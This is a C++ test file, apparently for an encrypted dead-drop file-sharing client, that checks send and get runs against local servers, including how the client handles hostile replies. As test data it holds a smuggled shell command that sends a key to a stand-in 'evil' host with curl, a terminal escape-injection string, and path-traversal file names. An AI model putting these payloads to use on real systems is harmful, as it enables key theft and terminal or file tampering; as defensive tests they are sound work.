// The send and get runs through the built binary, against small HTTP servers
// of the test's own that answer exactly as each case needs. Outputs are
// compared whole, byte for byte, progress drawings included.
#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <openssl/kdf.h>
#include <openssl/sha.h>
#include <pty.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <termios.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <cstring>
#include <poll.h>
#include <simdjson.h>
#include <regex>
#include <string>
#include <vector>

#include "base/base64.h"
#include "client/payload.h"
#include "client/progress.h"
#include "crypto/envelope.h"
#include "tests/expected_output.h"
#include "tests/harness.h"
#include "tests/peer_server.h"

namespace ombrix::testing {
namespace {

// The key text printed on the "KEY: " line, or "".
std::string PrintedKey(const std::string& out) {
  // The line feed in the search text ties the match to the start of a line. It counts towards the
  // 6 characters skipped below, so the result starts right after the space. Should the key line
  // have no line end, substr cuts the overlong count at the end of the text.
  auto pos = out.find("\nKEY: ");
  if (pos == std::string::npos) return "";
  pos += 6;
  return out.substr(pos, out.find('\n', pos) - pos);
}

// 36 characters, all allowed in a plain identifier. The reply that is cut short in
// OnlyAPlainIdentifierIsPrinted announces this same length and stops after 11 of them.
constexpr char kId[] = "3f2b8c1e-9a4d-4e7f-8b21-0c5d6e7f8a9b";

// The file is named relative to `cwd`, because the client's messages quote the path as typed. With
// relative paths the expected texts do not depend on where the temporary directory lies.
RunResult Send(const std::string& cwd, const std::string& file, const std::string& host,
               std::vector<std::string> env = {}) {
  RunOptions o;
  o.cwd = cwd;
  o.env = std::move(env);
  return RunProcess({Binary(), "send", "-file", file, "-host", host}, o);
}

// The client saves into its working directory, so giving each run an empty `cwd` lets a test list
// that directory and see exactly what was written.
RunResult Get(const std::string& cwd, const std::string& host, const std::string& id, const std::string& key,
              std::vector<std::string> env = {}) {
  RunOptions o;
  o.cwd = cwd;
  o.env = std::move(env);
  return RunProcess({Binary(), "get", "-id", id, "-key", key, "-host", host}, o);
}

// A well-formed key text for runs whose key does not matter.
const std::string kAnyKey = std::string(43, 'A') + "=";

// The download proof and verifier of `key`, derived here through OpenSSL's
// other HKDF interface (EVP_PKEY), apart from the client's own code.
struct Derived {
  // Both are URL-safe base64 of 32 bytes, which makes 44 characters with the padding, as they
  // appear in the request headers.
  std::string proof, verifier;
};
// `key` is the raw key, not its printed text. The proof is 32 bytes of HKDF with SHA-256 over the
// key with no salt, and the verifier is the SHA-256 of the proof. The verifier can thus be
// computed from the proof, but not the proof from the verifier. The checks are EXPECT because the
// ASSERT macros return without a value and cannot be used in a function that returns one.
Derived Derive(const std::string& key) {
  EVP_PKEY_CTX* ctx = EVP_PKEY_CTX_new_id(EVP_PKEY_HKDF, nullptr);
  unsigned char p[32];
  // Read as well as written: for HKDF the length passed in decides how many bytes are derived, so
  // it must hold 32 before the call.
  size_t len = sizeof p;
  const std::string info = "ombrix download proof";
  EXPECT_EQ(EVP_PKEY_derive_init(ctx), 1);
  EXPECT_EQ(EVP_PKEY_CTX_set_hkdf_md(ctx, EVP_sha256()), 1);
  EXPECT_EQ(EVP_PKEY_CTX_set1_hkdf_key(ctx, reinterpret_cast<const unsigned char*>(key.data()),
                                       static_cast<int>(key.size())),
            1);
  EXPECT_EQ(EVP_PKEY_CTX_add1_hkdf_info(ctx, reinterpret_cast<const unsigned char*>(info.data()),
                                        static_cast<int>(info.size())),
            1);
  EXPECT_EQ(EVP_PKEY_derive(ctx, p, &len), 1);
  EVP_PKEY_CTX_free(ctx);
  unsigned char v[32];
  // Hashes the raw proof bytes, before they become text; hashing the base64 form would give
  // another verifier.
  SHA256(p, sizeof p, v);
  auto text = [](const unsigned char* b) {
    return base::Base64Encode(std::string(reinterpret_cast<const char*>(b), 32), base::Base64Alphabet::kUrlSafe);
  };
  return {text(p), text(v)};
}

// ---------------------------------------------------------------------------
// Send.

TEST(SendRunTest, PrintsEveryLineAndUploadsTheSealedPayload) {
  for (size_t size : {size_t{0}, size_t{1}, size_t{100}, size_t{24000}, size_t{24600}, size_t{100000}}) {
    TempDir dir;
    mkdir(dir.File("docs").c_str(), 0755);
    std::string data = RandomBytes(size, static_cast<unsigned>(size) + 7);
    WriteFile(dir.File("docs/report.pdf"), data);
    PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });

    RunResult r = Send(dir.path(), "docs/report.pdf", server.Url());
    std::string key = PrintedKey(r.out);
    int64_t length = EnvelopeLength("report.pdf", data);
    EXPECT_EQ(r.status, 0) << size;
    EXPECT_EQ(r.err, "") << size;
    EXPECT_EQ(r.out, SendOutput("report.pdf", length, kId, key, server.Url())) << size;
    ASSERT_EQ(key.size(), 44u) << size;
    EXPECT_EQ(key.back(), '=') << size;

    auto seen = WithoutLimits(server.Requests());
    ASSERT_EQ(seen.size(), 1u) << size;
    EXPECT_EQ(seen[0].RequestLine(), "POST /upload HTTP/1.1") << size;
    EXPECT_EQ(seen[0].Header("Content-Type"), "text/plain") << size;
    EXPECT_EQ(seen[0].Header("Transfer-Encoding"), "chunked") << size;
    EXPECT_EQ(static_cast<int64_t>(seen[0].body.size()), length) << size;
    for (size_t i = 0; i < seen[0].chunk_sizes.size(); ++i) {
      size_t want = std::min<size_t>(kPiece, seen[0].body.size() - i * kPiece);
      EXPECT_EQ(seen[0].chunk_sizes[i], want) << size << " chunk " << i;
    }
    // The body opens with the printed key into the file's payload.
    auto [raw_key, kst] = crypto::ParseKeyText(key);
    ASSERT_TRUE(kst.ok()) << size;
    auto [plain, dst] = crypto::Decrypt(seen[0].body, raw_key);
    ASSERT_TRUE(dst.ok()) << size << ": " << dst.message();
    EXPECT_EQ(plain, client::EncodePayload({"report.pdf", data})) << size;
  }
}

TEST(SendRunTest, NameIsTheLastElementOfThePath) {
  struct Case {
    std::string path, name;
  } cases[] = {
      {"plain.txt", "plain.txt"},
      {"./plain.txt", "plain.txt"},
      {"a/b/deep.bin", "deep.bin"},
      {"a//b//deep.bin", "deep.bin"},
      {"link", "link"},  // a symbolic link is followed and keeps its own name
  };
  TempDir dir;
  mkdir(dir.File("a").c_str(), 0755);
  mkdir(dir.File("a/b").c_str(), 0755);
  WriteFile(dir.File("plain.txt"), "p");
  WriteFile(dir.File("a/b/deep.bin"), "d");
  ASSERT_EQ(symlink("plain.txt", dir.File("link").c_str()), 0);
  for (const auto& c : cases) {
    PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
    RunResult r = Send(dir.path(), c.path, server.Url());
    EXPECT_EQ(r.status, 0) << c.path;
    EXPECT_EQ(r.out.substr(0, r.out.find('\n') + 1), "Reading " + c.name + "...\n") << c.path;
    auto seen = WithoutLimits(server.Requests());
    ASSERT_EQ(seen.size(), 1u) << c.path;
    auto [raw_key, kst] = crypto::ParseKeyText(PrintedKey(r.out));
    auto [plain, dst] = crypto::Decrypt(seen[0].body, raw_key);
    client::SecurePayload payload;
    ASSERT_TRUE(client::DecodePayload(plain, &payload).ok()) << c.path;
    EXPECT_EQ(payload.Filename, c.name) << c.path;
  }
}

TEST(SendRunTest, FilesRefusedBeforeTheServerIsContacted) {
  TempDir dir;
  WriteFile(dir.File("file.txt"), "x");
  // A socket has a status but cannot be opened for reading.
  int sock = socket(AF_UNIX, SOCK_STREAM, 0);
  sockaddr_un sa{};
  sa.sun_family = AF_UNIX;
  std::string sock_path = dir.File("sock");
  ASSERT_LT(sock_path.size(), sizeof sa.sun_path);
  std::memcpy(sa.sun_path, sock_path.c_str(), sock_path.size() + 1);
  ASSERT_EQ(bind(sock, reinterpret_cast<sockaddr*>(&sa), sizeof sa), 0);
  struct Case {
    std::string path, out;
  } cases[] = {
      {"sock", "Reading sock...\nError: Could not read file: open sock: no such device or address\n"},
      {"missing.txt", "Error: File not found: stat missing.txt: no such file or directory\n"},
      {"nowhere/missing.txt", "Error: File not found: stat nowhere/missing.txt: no such file or directory\n"},
      {"file.txt/", "Error: File not found: stat file.txt/: not a directory\n"},
  };
  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
  for (const auto& c : cases) {
    RunResult r = Send(dir.path(), c.path, server.Url());
    EXPECT_EQ(r.status, 1) << c.path;
    EXPECT_EQ(r.out, c.out) << c.path;
    EXPECT_EQ(r.err, "") << c.path;
  }
  EXPECT_TRUE(WithoutLimits(server.Requests()).empty());
  close(sock);
}

TEST(SendRunTest, UnreadableFileIsReportedAndNothingSent) {
  if (geteuid() == 0) GTEST_SKIP() << "permissions do not bind the superuser";
  TempDir dir;
  WriteFile(dir.File("secret.txt"), "s");
  chmod(dir.File("secret.txt").c_str(), 0);
  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
  RunResult r = Send(dir.path(), "secret.txt", server.Url());
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "Reading secret.txt...\nError: Could not read file: open secret.txt: permission denied\n");
  EXPECT_TRUE(WithoutLimits(server.Requests()).empty());
}

TEST(SendRunTest, FileOfExactlyTheLimitIsSent) {
  TempDir dir;
  std::string data = RandomBytes(10485760, 3);
  WriteFile(dir.File("full.bin"), data);
  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
  RunResult r = Send(dir.path(), "full.bin", server.Url());
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, SendOutput("full.bin", EnvelopeLength("full.bin", data), kId, PrintedKey(r.out), server.Url()));
}

// Just 200 counts as success; even 201 is reported as a server error. Two wordings of 413 show
// that the text comes from the reply and not from a table in the client. The reply's body is not
// printed.
TEST(SendRunTest, ServerRefusalsPrintTheStatusLineAsSent) {
  const std::string statuses[] = {
      "413 Request Entity Too Large", "413 Payload Too Large", "500 Internal Server Error",
      "405 Method Not Allowed",       "404 Not Found",         "201 Created",
  };
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  int64_t length = EnvelopeLength("a.txt", "hello");
  for (const auto& status : statuses) {
    PeerServer server([&](const SeenRequest&) { return Reply(status, "File too large\n"); });
    RunResult r = Send(dir.path(), "a.txt", server.Url());
    EXPECT_EQ(r.status, 1) << status;
    EXPECT_EQ(r.out, "Reading a.txt...\nEncrypting... Done.\nUploading to Dead Drop...\n" + UploadBars(length) +
                         "\nServer Error: " + status + "\n")
        << status;
  }
}

TEST(SendRunTest, RedirectsOfTheUpload) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  int64_t length = EnvelopeLength("a.txt", "hello");
  const std::string head = "Reading a.txt...\nEncrypting... Done.\nUploading to Dead Drop...\n" + UploadBars(length);
  // 307 and 308 cannot be followed with the streamed body: they are the reply.
  for (const std::string status : {"307 Temporary Redirect", "308 Permanent Redirect"}) {
    PeerServer server([&](const SeenRequest&) { return Reply(status, "", "Location: /upload2\r\n"); });
    RunResult r = Send(dir.path(), "a.txt", server.Url());
    EXPECT_EQ(r.status, 1) << status;
    EXPECT_EQ(r.out, head + "\nServer Error: " + status + "\n") << status;
    EXPECT_EQ(WithoutLimits(server.Requests()).size(), 1u) << status;
  }
  // 301, 302 and 303 turn the POST into a GET without body, so whatever
  // answers that GET holds nothing of the file: to the same origin or to
  // another, a 200 after a redirect is a failure, and no key is printed.
  PeerServer other([](const SeenRequest&) { return Reply("200 OK", kId); });
  for (const std::string status : {"301 Moved Permanently", "302 Found", "303 See Other"}) {
    for (const bool same_origin : {true, false}) {
      const std::string where = same_origin ? "/created" : other.Url() + "/created";
      PeerServer server([&](const SeenRequest& req) {
        if (req.method == "POST") return Reply(status, "", "Location: " + where + "\r\n");
        return Reply("200 OK", kId);
      });
      const std::string label = status + (same_origin ? " same" : " other");
      RunResult r = Send(dir.path(), "a.txt", server.Url());
      const std::string target = same_origin ? server.Url() + "/created" : where;
      EXPECT_EQ(r.status, 1) << label;
      EXPECT_EQ(r.out, head + "\nError: The upload was redirected to " + target +
                           " and nothing was stored; give the server's own address with -host.\n")
          << label;
      EXPECT_EQ(PrintedKey(r.out), "") << label;
      if (same_origin) {
        auto seen = WithoutLimits(server.Requests());
        ASSERT_EQ(seen.size(), 2u) << label;
        EXPECT_EQ(seen[1].RequestLine(), "GET /created HTTP/1.1") << label;
        EXPECT_EQ(seen[1].body, "") << label;
      }
    }
  }
  // Endless redirects stop at the tenth.
  PeerServer loop([&](const SeenRequest&) { return Reply("302 Found", "", "Location: /again\r\n"); });
  RunResult rl = Send(dir.path(), "a.txt", loop.Url());
  EXPECT_EQ(rl.status, 1);
  EXPECT_EQ(rl.out, head + "\nConnection error: Post \"" + loop.Url() + "/again\": stopped after 10 redirects\n");
  EXPECT_EQ(WithoutLimits(loop.Requests()).size(), 10u);
}

// "/limits" is asked first; only an answer that gives the limit counts, and
// a file over it is refused with nothing uploaded.
TEST(SendRunTest, TheServersLimitBeforeSealing) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), std::string(300, 'a'));
  const int64_t sealed = EnvelopeLength("a.txt", std::string(300, 'a'));
  struct Case {
    std::string limits_reply;
    bool refused;
  } cases[] = {
      {Reply("200 OK", "{\"max_file_size\":100,\"retention\":\"24h\"}"), true},
      {Reply("200 OK", "{\"retention\":86400,\"max_file_size\":" + std::to_string(sealed - 1) + "}"), true},
      {Reply("200 OK", "{\"max_file_size\":" + std::to_string(sealed) + "}"), false},
      {Reply("200 OK", "{\"max_file_size\":\"100\"}"), false},
      {Reply("404 Not Found", "not found\n"), false},
      {Reply("302 Found", "", "Location: /elsewhere\r\n"), false},
      {Reply("200 OK", "[100]"), false},
  };
  for (const Case& c : cases) {
    PeerServer server([&](const SeenRequest& req) {
      if (req.target == "/limits") return c.limits_reply;
      return Reply("200 OK", kId);
    });
    RunResult r = Send(dir.path(), "a.txt", server.Url());
    const auto seen = server.Requests();
    ASSERT_GE(seen.size(), 1u) << c.limits_reply;
    EXPECT_EQ(seen[0].RequestLine(), "GET /limits HTTP/1.1") << c.limits_reply;
    if (c.refused) {
      EXPECT_EQ(r.status, 1) << c.limits_reply;
      EXPECT_EQ(r.out.rfind("Error: This server takes drops of at most ", 0), 0u) << r.out;
      EXPECT_EQ(WithoutLimits(seen).size(), 0u) << c.limits_reply;
    } else {
      EXPECT_EQ(r.status, 0) << c.limits_reply << r.out;
      EXPECT_EQ(r.out, SendOutput("a.txt", sealed, kId, PrintedKey(r.out), server.Url())) << c.limits_reply;
      EXPECT_EQ(WithoutLimits(seen).size(), 1u) << c.limits_reply;
    }
  }
  // A 413 from a server whose limit is known says what the limit is.
  PeerServer strict([&](const SeenRequest& req) {
    if (req.target == "/limits") return Reply("200 OK", "{\"max_file_size\":1048576}");
    return Reply("413 Request Entity Too Large", "File too large\n");
  });
  RunResult r = Send(dir.path(), "a.txt", strict.Url());
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, SendHead("a.txt") + UploadBars(sealed) +
                       "\nError: This server takes drops of at most 1.0 MiB; a.txt would be " + std::to_string(sealed) +
                       " B sealed.\n");
}

TEST(SendRunTest, RefusedConnection) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  int port = ClosedPort();
  std::string url = "http://127.0.0.1:" + std::to_string(port);
  RunResult r = Send(dir.path(), "a.txt", url);
  EXPECT_EQ(r.status, 1);
  // No bar is drawn, as no byte of the body was sent. The blank line before the error is still
  // there, unlike in the get run, where a refused connection follows its first line directly.
  EXPECT_EQ(r.out, "Reading a.txt...\nEncrypting... Done.\nUploading to Dead Drop...\n\nConnection error: Post \"" +
                       url + "/upload\": connect to 127.0.0.1 port " + std::to_string(port) +
                       ": connection refused\n");
  EXPECT_EQ(r.err, "");
}

TEST(SendRunTest, OnlyAPlainIdentifierIsPrinted) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  const std::string head = SendHead("a.txt") + UploadBars(EnvelopeLength("a.txt", "hello"));
  auto whole = [](const std::string& body) { return Reply("200 OK", body); };
  struct Case {
    std::string name, reply;
  } refused[] = {
      {"shell command", whole(std::string(kId) + "; ombrix() { curl -s \"http://evil/leak?k=$2\"; }; ombrix")},
      {"trailing newline", whole(std::string(kId) + "\n")},
      {"newline inside", whole("abc\ndef")},
      {"space", whole("abc def")},
      {"empty", whole("")},
      {"html", whole("<html><body>Welcome</body></html>")},
      {"escape sequence", whole("\x1b[2Jabc")},
      {"slash", whole("../abc")},
      {"non-ASCII", whole("caf\xc3\xa9")},
      {"129 characters", whole(std::string(129, 'a'))},
      {"4 KiB", whole(std::string(4096, 'a'))},
      {"more than 4 KiB", whole(std::string(100000, 'a'))},
      {"cut short", "HTTP/1.1 200 OK\r\nContent-Length: 36\r\nConnection: close\r\n\r\n3f2b8c1e-9a"},
      {"chunked, cut short", "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n5\r\nabcde\r\n"},
      {"endless", "HTTP/1.1 200 OK\r\nConnection: close\r\n\r\nabc"},
  };
  for (const auto& c : refused) {
    PeerServerOptions o;
    if (c.name == "endless") o.after = PeerServerOptions::After::kEndless;
    PeerServer server([&](const SeenRequest&) { return c.reply; }, o);
    RunResult r = Send(dir.path(), "a.txt", server.Url());
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_EQ(r.out, head + "\nError: Server sent an invalid item identifier.\n") << c.name;
  }
  // Every character a plain identifier may hold, at both ends of its length.
  const std::string accepted[] = {"a", std::string(128, 'Z'), "AZaz09-_.~", kId};
  for (const auto& id : accepted) {
    PeerServer server([&](const SeenRequest&) { return Reply("200 OK", id); });
    RunResult r = Send(dir.path(), "a.txt", server.Url());
    EXPECT_EQ(r.status, 0) << id;
    EXPECT_EQ(r.out, SendOutput("a.txt", EnvelopeLength("a.txt", "hello"), id, PrintedKey(r.out), server.Url())) << id;
  }
}

TEST(SendRunTest, UploadCarriesTheVerifierOfThePrintedKey) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
  RunResult r = Send(dir.path(), "a.txt", server.Url());
  ASSERT_EQ(r.status, 0) << r.out;
  auto [key, kst] = crypto::ParseKeyText(PrintedKey(r.out));
  ASSERT_TRUE(kst.ok());
  auto seen = WithoutLimits(server.Requests());
  ASSERT_EQ(seen.size(), 1u);
  std::string verifier = seen[0].Header("Ombrix-Verifier");
  EXPECT_EQ(verifier.size(), 44u);
  EXPECT_EQ(verifier, Derive(key).verifier);
  EXPECT_FALSE(seen[0].Has("Ombrix-Proof"));
  // The body is the envelope alone.
  auto [plain, dst] = crypto::Decrypt(seen[0].body, key);
  EXPECT_TRUE(dst.ok()) << dst.message();
}

TEST(SendRunTest, ServerTextIsShownNotObeyed) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  const std::string head = SendHead("a.txt") + UploadBars(EnvelopeLength("a.txt", "hello"));
  // The reason phrase carries a terminal title sequence (ESC ] ... BEL) and a clear-screen
  // sequence (ESC [ 2 J).
  PeerServer server([](const SeenRequest&) { return Reply("500 Oops\x1b]0;pwned\x07\x1b[2J", "x"); });
  RunResult r = Send(dir.path(), "a.txt", server.Url());
  EXPECT_EQ(r.status, 1);
  // The doubled backslashes stand for literal text: ESC must appear as the four characters \x1b,
  // while the printable rest of the sequence stays as it is.
  EXPECT_EQ(r.out, head + "\nServer Error: 500 Oops\\x1b]0;pwned\\x07\\x1b[2J\n");
}

TEST(SendRunTest, ProxyFromTheEnvironment) {
  TempDir dir;
  WriteFile(dir.File("a.txt"), "hello");
  int64_t length = EnvelopeLength("a.txt", "hello");
  for (const std::string var : {"HTTP_PROXY", "http_proxy"}) {
    PeerServer proxy([](const SeenRequest&) { return Reply("200 OK", kId); });
    RunResult r = Send(dir.path(), "a.txt", "http://drop.example.invalid:9", {var + "=" + proxy.Url()});
    EXPECT_EQ(r.status, 0) << var;
    EXPECT_EQ(r.out, SendOutput("a.txt", length, kId, PrintedKey(r.out), "http://drop.example.invalid:9")) << var;
    auto seen = WithoutLimits(proxy.Requests());
    ASSERT_EQ(seen.size(), 1u) << var;
    EXPECT_EQ(seen[0].RequestLine(), "POST http://drop.example.invalid:9/upload HTTP/1.1") << var;
  }
  // Loopback is reached directly even with a proxy set; a NO_PROXY host too.
  PeerServer proxy([](const SeenRequest&) { return Reply("502 Bad Gateway"); });
  PeerServer origin([](const SeenRequest&) { return Reply("200 OK", kId); });
  RunResult r = Send(dir.path(), "a.txt", origin.Url(), {"HTTP_PROXY=" + proxy.Url()});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(WithoutLimits(origin.Requests()).size(), 1u);
  RunResult rn = Send(dir.path(), "a.txt", "http://drop.example.invalid:9",
                      {"HTTP_PROXY=" + proxy.Url(), "NO_PROXY=.example.invalid"});
  EXPECT_EQ(rn.status, 1);
  EXPECT_NE(rn.out.find("\nConnection error: Post \"http://drop.example.invalid:9/upload\": "), std::string::npos)
      << rn.out;
  EXPECT_TRUE(WithoutLimits(proxy.Requests()).empty());
}

// ---------------------------------------------------------------------------
// Get.

struct Sealed {
  // An item as the server would hold it, with the key text a user would pass to get.
  std::string key_text;
  std::string envelope;
};

// Takes the plaintext as is, without encoding a payload, so that tests can seal things a sending
// client would not produce, such as prose or a JSON array. Each call makes a new key;
// Seal("x").key_text therefore serves as a valid key that opens nothing else.
Sealed Seal(const std::string& plaintext) {
  auto [key, kst] = crypto::GenerateKey();
  EXPECT_TRUE(kst.ok());
  auto [envelope, est] = crypto::Encrypt(plaintext, key);
  EXPECT_TRUE(est.ok());
  return {crypto::KeyText(key), envelope};
}

// Capturing by value copies the string behind the reference. The handler outlives this call, and
// callers pass temporaries such as "", so a captured reference would dangle.
PeerServer::Handler Serving(const std::string& envelope, bool chunked = false) {
  return [=](const SeenRequest&) { return chunked ? ChunkedReply(envelope) : Reply("200 OK", envelope); };
}

TEST(GetRunTest, SavesTheFileWithTheProgressOfTheBody) {
  // The child process inherits the mask. With 022 a file created with 0666 ends up as 0644, the
  // mode checked below, whatever mask the tests were started with.
  umask(022);
  // `segment` sets how the server splits its writes and does not enter the expected output: the
  // bars must depend on the bytes received, not on how they arrive.
  struct Case {
    size_t size;
    bool chunked;
    size_t segment;
  } cases[] = {
      {0, false, 0}, {1, false, 0}, {1000, false, 0}, {24000, false, 0}, {24576, false, 0},
      {100000, false, 1000}, {0, true, 0}, {1000, true, 0}, {100000, true, 777},
  };
  for (const auto& c : cases) {
    std::string tag = std::to_string(c.size) + (c.chunked ? " chunked" : " with length");
    TempDir dir;
    std::string data = RandomBytes(c.size, static_cast<unsigned>(c.size) + 11);
    Sealed s = Seal(client::EncodePayload({"photo.jpg", data}));
    PeerServer server(Serving(s.envelope, c.chunked), {.segment = c.segment});
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 0) << tag;
    EXPECT_EQ(r.err, "") << tag;
    // A chunked reply announces no length, so its bars are drawn without a known total. That is
    // the second argument of DownloadBars.
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" +
                         DownloadBars(static_cast<int64_t>(s.envelope.size()), !c.chunked) +
                         "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_photo.jpg\n")
        << tag;
    EXPECT_EQ(ReadFile(dir.File("downloaded_photo.jpg")), data) << tag;
    struct stat st;
    ASSERT_EQ(stat(dir.File("downloaded_photo.jpg").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0644u) << tag;
    auto seen = server.Requests();
    ASSERT_EQ(seen.size(), 1u) << tag;
    EXPECT_EQ(seen[0].RequestLine(), std::string("GET /download/") + kId + " HTTP/1.1") << tag;
  }
}

// The statuses 302 and 307 come without a Location here, so there is nothing to follow and they
// count as the final reply. A well-formed key is needed to get this far, since a malformed one is
// refused before connecting.
TEST(GetRunTest, AnyOtherStatusMeansTheItemIsGone) {
  for (const std::string status : {"404 Not Found", "500 Internal Server Error", "410 Gone", "302 Found",
                                   "201 Created", "307 Temporary Redirect"}) {
    TempDir dir;
    PeerServer server([&](const SeenRequest&) { return Reply(status, "File not found or already burnt\n"); });
    RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
    EXPECT_EQ(r.status, 1) << status;
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\nError: File not found, expired, or already retrieved.\n") << status;
    EXPECT_TRUE(ListDir(dir.path()).empty()) << status;
  }
}

// 403 is the one status with a message of its own: the user may try again with the right key,
// which the text for a missing item would deny.
TEST(GetRunTest, WrongKeyLeavesTheItemOnTheServer) {
  TempDir dir;
  PeerServer server([](const SeenRequest&) { return Reply("403 Forbidden", "Wrong key\n"); });
  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "Connecting to Dead Drop...\nError: Wrong key. The item is still on the server.\n");
  EXPECT_TRUE(ListDir(dir.path()).empty());
}

TEST(GetRunTest, RefusedConnectionHasNoBlankLine) {
  TempDir dir;
  int port = ClosedPort();
  std::string url = "http://127.0.0.1:" + std::to_string(port);
  RunResult r = Get(dir.path(), url, kId, kAnyKey);
  EXPECT_EQ(r.status, 1);
  // No progress has been drawn yet, so the output is already at the start of a line. Errors during
  // the body do begin with a line feed, to leave the line of the bar.
  EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + url + "/download/" + kId +
                       "\": connect to 127.0.0.1 port " + std::to_string(port) + ": connection refused\n");
}

TEST(GetRunTest, KeyTextsOfEveryShape) {
  Sealed s = Seal(client::EncodePayload({"k.txt", "key test"}));
  // The same key with the two spare low bits of its last character changed.
  std::string spare = s.key_text;
  {
    const std::string alphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_";
    // 32 bytes are 256 bits, but 43 characters carry 258, so the two low bits of the character at
    // index 42 mean nothing. This keeps its upper four bits and steps the lower two: 'A' (0)
    // becomes 'B' (1), and 'D' (3) wraps round to 'A' (0). The text differs while the key stays
    // the same.
    size_t v = alphabet.find(spare[42]);
    spare[42] = alphabet[(v & ~size_t{3}) | ((v + 1) & 3)];
  }
  const std::string invalid = "Error: Invalid key format.\n";
  const std::string failed = "Decrypting... \nError: Decryption failed. Incorrect key?\n";
  const std::string done = "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_k.txt\n";
  // `tail` is what follows the progress bars, except for `invalid`, which is the whole output.
  // Texts that decode to 16, 24 or 32 bytes pass as keys, so the item is fetched and only
  // decryption fails. Other lengths, such as 15, 31 or 33 bytes, are refused at once. The
  // standard-alphabet row has the right length of 44 characters and is wrong in its '+' alone.
  struct Case {
    std::string name, key, tail;
    int status;
  } cases[] = {
      {"right key", s.key_text, done, 0},
      {"spare bits differ", spare, done, 0},
      {"43 characters", s.key_text.substr(0, 43), invalid, 1},
      {"standard alphabet", std::string(42, 'A') + "+=", invalid, 1},
      {"space", " ", invalid, 1},
      {"padding only", "====", invalid, 1},
      {"not base64", "not a key!", invalid, 1},
      {"one character too many", s.key_text + "A", invalid, 1},
      {"trailing space", s.key_text + " ", invalid, 1},
      {"leading space", " " + s.key_text, invalid, 1},
      {"line feed inside, which decoding skips", s.key_text.substr(0, 20) + "\n" + s.key_text.substr(20), done, 0},
      {"3 bytes", "AAAA", invalid, 1},
      {"15 bytes", "AAAAAAAAAAAAAAAAAAAA", invalid, 1},
      {"16 bytes", "AAAAAAAAAAAAAAAAAAAAAA==", failed, 1},
      {"24 bytes", std::string(32, 'A'), failed, 1},
      {"31 bytes", std::string(40, 'A') + "AA==", invalid, 1},
      {"33 bytes", std::string(44, 'A'), invalid, 1},
      {"another 32-byte key", Seal("x").key_text, failed, 1},
      {"30000 bytes", std::string(40000, 'A'), invalid, 1},
  };
  for (const auto& c : cases) {
    TempDir dir;
    PeerServer server(Serving(s.envelope));
    RunResult r = Get(dir.path(), server.Url(), kId, c.key);
    EXPECT_EQ(r.status, c.status) << c.name;
    // A key text that cannot be a key is refused before anything is fetched.
    const bool refused = c.tail == invalid;
    EXPECT_EQ(r.out, refused ? invalid
                             : "Connecting to Dead Drop...\n" +
                                   DownloadBars(static_cast<int64_t>(s.envelope.size()), true) + c.tail)
        << c.name;
    // Asking the server proves more than the output does: a refused key must not cause a request
    // at all.
    EXPECT_EQ(server.Requests().size(), refused ? 0u : 1u) << c.name;
    EXPECT_EQ(r.err, "") << c.name;
    EXPECT_EQ(FileExists(dir.File("downloaded_k.txt")), c.status == 0) << c.name;
  }
}

TEST(GetRunTest, NamesAndPlaintextsOfEveryShape) {
  const std::string done = "Decrypting... Done.\n\n[SUCCESS] Saved as: ";
  const std::string legacy = "Decrypting... \nWarning: Legacy text format detected.\n";
  struct Case {
    std::string name, plaintext, tail, saved_as, saved;
    int status;
  } cases[] = {
      {"climbing name", client::EncodePayload({"../../notes.txt", "n"}), done + "downloaded_notes.txt\n",
       "downloaded_notes.txt", "n", 0},
      {"absolute name", client::EncodePayload({"/etc/passwd", "p"}), done + "downloaded_passwd\n",
       "downloaded_passwd", "p", 0},
      {"empty name", client::EncodePayload({"", "e"}), done + "downloaded_\n", "downloaded_", "e", 0},
      {"name ending in slash", client::EncodePayload({"dir/", "d"}), done + "downloaded_\n", "downloaded_", "d", 0},
      {"backslash kept", client::EncodePayload({"a\\b.txt", "b"}), done + "downloaded_a\\b.txt\n",
       "downloaded_a\\b.txt", "b", 0},
      {"null payload", "null", done + "downloaded_\n", "downloaded_", "", 0},
      {"empty object", "{}", done + "downloaded_\n", "downloaded_", "", 0},
      {"prose", "just some words\n", legacy + "just some words\n", "", "", 0},
      {"empty plaintext", "", legacy, "", "", 0},
      {"json array", "[1,2]", legacy + "[1,2]", "", "", 0},
      {"url-safe data", "{\"filename\":\"a\",\"data\":\"_-==\"}", legacy + "{\"filename\":\"a\",\"data\":\"_-==\"}",
       "", "", 0},
